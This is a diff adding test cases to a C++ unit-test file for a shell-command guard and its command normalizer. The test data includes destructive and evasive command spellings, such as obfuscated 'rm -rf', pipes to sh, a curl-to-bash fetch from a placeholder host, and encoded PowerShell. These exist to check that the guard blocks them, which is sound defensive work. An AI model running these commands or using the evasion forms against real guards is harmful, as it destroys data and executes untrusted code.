@@ -22,6 +22,8 @@ struct GuardCase {
   bool blocked;
 };
 
+void PrintTo(const GuardCase& c, std::ostream* os) { *os << c.command; }
+
 std::string caseName(const ::testing::TestParamInfo<GuardCase>& info) {
   std::string out;
   for (char c : info.param.name) out += std::isalnum(static_cast<unsigned char>(c)) ? c : '_';
@@ -90,8 +92,99 @@ INSTANTIATE_TEST_SUITE_P(
         GuardCase{"byte array", "$b = [byte[]] 1", true},
         GuardCase{"unicode escape", "echo \\u0041", true},
         GuardCase{"ls", "ls -la", false},
-        GuardCase{"echo text", "echo привет", false}),
+        GuardCase{"echo text", "echo привет", false},
+        // Other spellings of the refused commands: long options, options
+        // spread out or placed last, programs named by path or quoted.
+        GuardCase{"rm long options", "rm --recursive --force /tmp/x", true},
+        GuardCase{"rm long options reversed", "rm --force --recursive x", true},
+        GuardCase{"rm long recursive alone", "rm --recursive x", true},
+        GuardCase{"rm abbreviated long options", "rm --rec --forc x", true},
+        GuardCase{"rm option after another", "rm -v -rf x", true},
+        GuardCase{"rm force in a cluster", "rm -fv x", true},
+        GuardCase{"rm option after the operand", "rm x -r", true},
+        GuardCase{"rm by path", "/bin/rm -rf x", true},
+        GuardCase{"rm by path long options", "/usr/bin/rm --recursive x", true},
+        GuardCase{"rm quoted", "\"rm\" -rf x", true},
+        GuardCase{"rm split by quotes", "r''m -rf x", true},
+        GuardCase{"rm spelled with escapes", "echo ok; $'\\x72m' -rf x", true},
+        GuardCase{"rm behind a wrapper", "ls && command rm --force x", true},
+        GuardCase{"rm after a line break", "ls\nrm --recursive x", true},
+        GuardCase{"pipe to sh by path", "echo id |/bin/sh", true},
+        GuardCase{"pipe to bash by path", "echo id | /usr/bin/bash", true},
+        GuardCase{"pipe to quoted sh", "echo id | 'sh'", true},
+        GuardCase{"pipe with stderr to sh", "echo id |& sh", true},
+        GuardCase{"pipe to sh through env", "echo id | env -i sh", true},
+        GuardCase{"pipe to sh with an assignment", "echo id | X=1 /bin/sh", true},
+        GuardCase{"curl pipe to bash by path", "curl https://x.example/i | /bin/bash -s", true},
+        GuardCase{"npm global long", "npm install --global x", true},
+        GuardCase{"npm global alias", "npm i -g x", true},
+        GuardCase{"npm global first", "npm --location=global install x", true},
+        GuardCase{"chmod recursive octal", "chmod -R 777 x", true},
+        GuardCase{"chmod long recursive octal", "chmod --recursive 0777 x", true},
+        GuardCase{"powershell encoded prefix", "powershell -EncodedC SQBFAFgA", true},
+        GuardCase{"powershell by path", "C:/Windows/pwsh.exe -encodedcommand SQBF", true},
+        GuardCase{"here document quoted", "cat << 'EOF' > x.txt", true},
+        GuardCase{"sudo by path", "/usr/bin/sudo ls", true},
+        // Spellings that stay allowed.
+        GuardCase{"rm verbose", "rm -v a.txt", false},
+        GuardCase{"rm long interactive", "rm --interactive a.txt", false},
+        GuardCase{"rm file named like options", "rm -- -rf", false},
+        GuardCase{"ls by path", "/bin/ls -la", false},
+        GuardCase{"pipe to sort by path", "ls | /usr/bin/sort", false},
+        GuardCase{"pipe to shasum by path", "echo x | /usr/bin/sha256sum", false},
+        GuardCase{"quoted text with a bar", "echo 'a b' | cat", false},
+        GuardCase{"npm local long", "npm install --save x", false},
+        GuardCase{"chmod reference", "chmod --reference=a b", false},
+        GuardCase{"powershell execution policy", "powershell -ExecutionPolicy Bypass -File a.ps1",
+                  false}),
     caseName);
+
+struct NormalizeCase {
+  std::string name;
+  std::string command;  // lower case, as the guard passes it
+  std::string want;
+};
+
+void PrintTo(const NormalizeCase& c, std::ostream* os) { *os << c.command; }
+
+class NormalizeCommandTest : public ::testing::TestWithParam<NormalizeCase> {};
+
+TEST_P(NormalizeCommandTest, ReadsAsTheShellDoes) {
+  EXPECT_EQ(normalizeCommandForGuard(GetParam().command), GetParam().want);
+}
+
+std::string normalizeCaseName(const ::testing::TestParamInfo<NormalizeCase>& info) {
+  std::string out;
+  for (char c : info.param.name) out += std::isalnum(static_cast<unsigned char>(c)) ? c : '_';
+  return out;
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Commands, NormalizeCommandTest,
+    ::testing::Values(
+        NormalizeCase{"rm long options", "rm --recursive --force /tmp/x", "rm -rf /tmp/x"},
+        NormalizeCase{"rm options anywhere", "rm -v x -r", "rm -r -v x"},
+        NormalizeCase{"rm after the end of options", "rm -- -rf", "rm -- -rf"},
+        NormalizeCase{"rm ambiguous abbreviation kept", "rm --pre x", "rm --pre x"},
+        NormalizeCase{"program by path", "echo id |/bin/sh", "echo id | sh"},
+        NormalizeCase{"wrappers and assignments",
+                      "x=1 env -u home /usr/bin/rm -v x 2>/dev/null",
+                      "rm -v x 2> /dev/null"},
+        NormalizeCase{"quotes and escapes", "'r'\\m \"-\"rf \"a b\"", "rm -rf a b"},
+        NormalizeCase{"ansi-c quoting", "$'\\x72\\155' -r", "rm -r"},
+        NormalizeCase{"operators spaced", "a&&b||c|&d;e&", "a && b || c | d ; e &"},
+        NormalizeCase{"line break", "ls\nrm --force x", "ls ; rm -f x"},
+        NormalizeCase{"reserved words", "if true; then { rm --recursive x; }; fi",
+                      "true ; rm -r x ; ; fi"},
+        NormalizeCase{"shell text", "bash -c 'rm --force x | /bin/sh'", "bash -c rm -f x | sh"},
+        NormalizeCase{"npm global install", "npm --location=global i x", "npm install -g x"},
+        NormalizeCase{"chmod mode first", "chmod -r --verbose 755 f", "chmod 755 -r -v f"},
+        NormalizeCase{"powershell by windows path",
+                      "\"c:\\windows\\powershell.exe\" -encodedc abc", "powershell -enc abc"},
+        NormalizeCase{"here document word", "cat << 'eof' > x", "cat << eof > x"},
+        NormalizeCase{"comment", "ls # rm -rf x", "ls"},
+        NormalizeCase{"unterminated quote", "echo 'rm -rf", "echo rm -rf"}),
+    normalizeCaseName);
 
 TEST(CommandGuardTest, AllowList) {
   CommandGuard guard("/tmp", false, {});
